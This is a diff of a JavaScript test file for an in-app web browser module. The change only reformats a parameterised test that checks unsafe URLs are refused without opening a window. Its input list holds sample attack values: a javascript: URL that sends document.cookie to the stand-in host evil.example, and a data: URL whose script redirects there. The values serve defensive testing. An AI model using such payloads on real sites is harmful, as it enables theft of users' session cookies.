@@ -86,15 +86,12 @@ describe('web in-app browser', () => {
     'javascript:fetch("https://evil.example/"+document.cookie)',
     'qxapp://signin?redirect=https://id.example.com/authorize',
     'data:text/html,<script>location="http://evil.example"</script>',
-  ])(
-    'refuses %s without opening a window',
-    async (url) => {
-      const open = vi.spyOn(window, 'open').mockReturnValue(null);
-      await expect(web().open(url, presentation)).rejects.toThrow(TypeError);
-      await expect(web().openAuth(url)).rejects.toThrow(TypeError);
-      expect(open).not.toHaveBeenCalled();
-    },
-  );
+  ])('refuses %s without opening a window', async (url) => {
+    const open = vi.spyOn(window, 'open').mockReturnValue(null);
+    await expect(web().open(url, presentation)).rejects.toThrow(TypeError);
+    await expect(web().openAuth(url)).rejects.toThrow(TypeError);
+    expect(open).not.toHaveBeenCalled();
+  });
 
   describe('authentication session', () => {
     beforeEach(() => {
